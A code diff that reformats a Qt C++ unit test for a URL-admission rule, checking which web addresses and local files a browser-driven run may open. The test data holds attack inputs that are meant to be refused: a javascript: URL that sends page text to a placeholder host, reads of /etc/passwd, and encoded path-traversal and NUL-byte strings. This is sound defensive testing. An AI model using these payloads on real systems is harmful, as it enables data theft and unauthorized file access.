@@ -22,7 +22,13 @@ class TestAddressRule : public QObject
         f.write("<html><body>x</body></html>");
     }
 
-    enum class Start { Web, UserFilePage, UserLinkedFolder, TemplateStart };
+    enum class Start
+    {
+        Web,
+        UserFilePage,
+        UserLinkedFolder,
+        TemplateStart
+    };
 
 private Q_SLOTS:
     void initTestCase()
@@ -44,8 +50,8 @@ private Q_SLOTS:
         QTest::addColumn<int>("start");
         QTest::addColumn<QString>("address");
         QTest::addColumn<bool>("allowed");
-        const int web = int(Start::Web), user = int(Start::UserFilePage), linked = int(Start::UserLinkedFolder),
-                  shipped = int(Start::TemplateStart);
+        const int web = int(Start::Web), user = int(Start::UserFilePage),
+                  linked = int(Start::UserLinkedFolder), shipped = int(Start::TemplateStart);
         const QString site = QUrl::fromLocalFile(path(QStringLiteral("site"))).toString();
 
         // Web pages and the blank page, whatever the run started on.
@@ -57,7 +63,8 @@ private Q_SLOTS:
         QTest::newRow("about:config") << web << "about:config" << false;
 
         // Schemes never allowed, however written.
-        QTest::newRow("javascript") << user << "javascript:location.href='http://h/leak?'+document.body.innerText"
+        QTest::newRow("javascript") << user
+                                    << "javascript:location.href='http://h/leak?'+document.body.innerText"
                                     << false;
         QTest::newRow("JavaScript") << user << "JavaScript:alert(1)" << false;
         QTest::newRow("leading blanks") << user << "  \t javascript:alert(1)" << false;
@@ -75,10 +82,14 @@ private Q_SLOTS:
         QTest::newRow("custom scheme") << user << "gleanwell-x:open" << false;
 
         // Local files: only from a run that started on a local page, only inside its folder.
-        QTest::newRow("file from a web run") << web << fileUrl(QStringLiteral("site/results-2.html")) << false;
-        QTest::newRow("file beside the start") << user << fileUrl(QStringLiteral("site/results-2.html")) << true;
-        QTest::newRow("bare path beside the start") << user << path(QStringLiteral("site/results-2.html")) << true;
-        QTest::newRow("file below the start") << user << fileUrl(QStringLiteral("site/listing/a.html")) << true;
+        QTest::newRow("file from a web run")
+            << web << fileUrl(QStringLiteral("site/results-2.html")) << false;
+        QTest::newRow("file beside the start")
+            << user << fileUrl(QStringLiteral("site/results-2.html")) << true;
+        QTest::newRow("bare path beside the start")
+            << user << path(QStringLiteral("site/results-2.html")) << true;
+        QTest::newRow("file below the start")
+            << user << fileUrl(QStringLiteral("site/listing/a.html")) << true;
         QTest::newRow("file not there yet") << user << fileUrl(QStringLiteral("site/results-9.html")) << true;
         QTest::newRow("localhost") << user << "file://localhost" + path(QStringLiteral("site/results-2.html"))
                                    << true;
@@ -89,33 +100,38 @@ private Q_SLOTS:
         QTest::newRow("system file") << user << "file:///etc/passwd" << false;
         QTest::newRow("system path") << user << "/etc/passwd" << false;
         QTest::newRow("climbing out") << user << site + QStringLiteral("/../secret.txt") << false;
-        QTest::newRow("climbing out, escaped") << user << site + QStringLiteral("/%2e%2e/secret.txt") << false;
-        QTest::newRow("climbing out, escaped slash") << user << site + QStringLiteral("/listing%2f..%2f..%2fsecret.txt")
-                                                     << false;
-        QTest::newRow("climbing out of a missing folder") << user << site + QStringLiteral("/none/../../secret.txt")
-                                                          << false;
-        QTest::newRow("down and up again") << user << site + QStringLiteral("/listing/../results-2.html") << true;
+        QTest::newRow("climbing out, escaped")
+            << user << site + QStringLiteral("/%2e%2e/secret.txt") << false;
+        QTest::newRow("climbing out, escaped slash")
+            << user << site + QStringLiteral("/listing%2f..%2f..%2fsecret.txt") << false;
+        QTest::newRow("climbing out of a missing folder")
+            << user << site + QStringLiteral("/none/../../secret.txt") << false;
+        QTest::newRow("down and up again")
+            << user << site + QStringLiteral("/listing/../results-2.html") << true;
         QTest::newRow("backslashes") << user << site + QStringLiteral("/..%5Csecret.txt") << false;
         QTest::newRow("NUL") << user << site + QStringLiteral("/results-2.html%00.txt") << false;
         QTest::newRow("a link leading out") << user << fileUrl(QStringLiteral("site/link-out.html")) << false;
         QTest::newRow("a link to nothing") << user << fileUrl(QStringLiteral("site/dangling.html")) << false;
         QTest::newRow("a link within") << user << fileUrl(QStringLiteral("site/up-link/a.html")) << true;
-        QTest::newRow("a sibling named alike") << user << fileUrl(QStringLiteral("site2/results-1.html")) << false;
+        QTest::newRow("a sibling named alike")
+            << user << fileUrl(QStringLiteral("site2/results-1.html")) << false;
         QTest::newRow("other letter case") << user << fileUrl(QStringLiteral("SITE/results-2.html")) << false;
-        QTest::newRow("network share") << user << "file://fileserver" + path(QStringLiteral("site/results-2.html"))
-                                       << false;
+        QTest::newRow("network share")
+            << user << "file://fileserver" + path(QStringLiteral("site/results-2.html")) << false;
         // A bare name is a web host to the browser, not a file.
         QTest::newRow("bare name") << user << "results-2.html" << true;
-        QTest::newRow("FILE in capitals") << user << "FILE://" + path(QStringLiteral("site/results-2.html")) << true;
+        QTest::newRow("FILE in capitals")
+            << user << "FILE://" + path(QStringLiteral("site/results-2.html")) << true;
         // A start reached through a linked folder: its real folder counts, by either name.
-        QTest::newRow("linked start, real name") << linked << fileUrl(QStringLiteral("site/results-2.html")) << true;
-        QTest::newRow("linked start, linked name") << linked << fileUrl(QStringLiteral("site-link/results-2.html"))
-                                                   << true;
+        QTest::newRow("linked start, real name")
+            << linked << fileUrl(QStringLiteral("site/results-2.html")) << true;
+        QTest::newRow("linked start, linked name")
+            << linked << fileUrl(QStringLiteral("site-link/results-2.html")) << true;
         QTest::newRow("linked start, outside") << linked << fileUrl(QStringLiteral("secret.txt")) << false;
         // A template's start inside its folder: the start page's own folder, not the template's.
         QTest::newRow("shipped site") << shipped << fileUrl(QStringLiteral("site/listing/a.html")) << true;
-        QTest::newRow("beside the shipped site") << shipped << fileUrl(QStringLiteral("other/template.html"))
-                                                 << false;
+        QTest::newRow("beside the shipped site")
+            << shipped << fileUrl(QStringLiteral("other/template.html")) << false;
     }
 
     void rule()
@@ -132,11 +148,12 @@ private Q_SLOTS:
             rule = AddressRule::userOpened(QUrl::fromLocalFile(path(QStringLiteral("site/results-1.html"))));
             break;
         case Start::UserLinkedFolder:
-            rule = AddressRule::userOpened(QUrl::fromLocalFile(path(QStringLiteral("site-link/results-1.html"))));
+            rule = AddressRule::userOpened(
+                QUrl::fromLocalFile(path(QStringLiteral("site-link/results-1.html"))));
             break;
         case Start::TemplateStart:
-            rule = AddressRule::templateStart(QUrl::fromLocalFile(path(QStringLiteral("site/results-1.html"))),
-                                              m_root.path());
+            rule = AddressRule::templateStart(
+                QUrl::fromLocalFile(path(QStringLiteral("site/results-1.html"))), m_root.path());
             break;
         }
         QVERIFY(rule);
@@ -151,12 +168,13 @@ private Q_SLOTS:
         QTest::addColumn<bool>("templateMay");
         QTest::newRow("http") << "http://127.0.0.1/" << true << true;
         QTest::newRow("blank") << "about:blank" << true << true;
-        QTest::newRow("page in the template's folder") << fileUrl(QStringLiteral("site/results-1.html")) << true
-                                                      << true;
-        QTest::newRow("file outside the template's folder") << fileUrl(QStringLiteral("secret.txt")) << true << false;
+        QTest::newRow("page in the template's folder")
+            << fileUrl(QStringLiteral("site/results-1.html")) << true << true;
+        QTest::newRow("file outside the template's folder")
+            << fileUrl(QStringLiteral("secret.txt")) << true << false;
         QTest::newRow("system file") << "file:///etc/passwd" << true << false;
-        QTest::newRow("climbing out of it") << fileUrl(QStringLiteral("site")) + QStringLiteral("/../secret.txt")
-                                            << true << false;
+        QTest::newRow("climbing out of it")
+            << fileUrl(QStringLiteral("site")) + QStringLiteral("/../secret.txt") << true << false;
         QTest::newRow("a link out of it") << fileUrl(QStringLiteral("site/link-out.html")) << true << false;
         QTest::newRow("network share") << "file://fileserver/share/a.html" << false << false;
         QTest::newRow("javascript") << "javascript:alert(1)" << false << false;
@@ -203,7 +221,8 @@ private Q_SLOTS:
         QVERIFY(!gate.admit(QStringLiteral("javascript:alert(1)")));
         QCOMPARE(gate.takeRefused(), fileUrl(QStringLiteral("site/results-2.html")));
         QCOMPARE(gate.takeRefused(), QString());
-        gate.setRule(*AddressRule::userOpened(QUrl::fromLocalFile(path(QStringLiteral("site/results-1.html")))));
+        gate.setRule(
+            *AddressRule::userOpened(QUrl::fromLocalFile(path(QStringLiteral("site/results-1.html")))));
         QVERIFY(gate.admit(fileUrl(QStringLiteral("site/results-2.html"))));
         QCOMPARE(gate.takeRefused(), QString());
     }
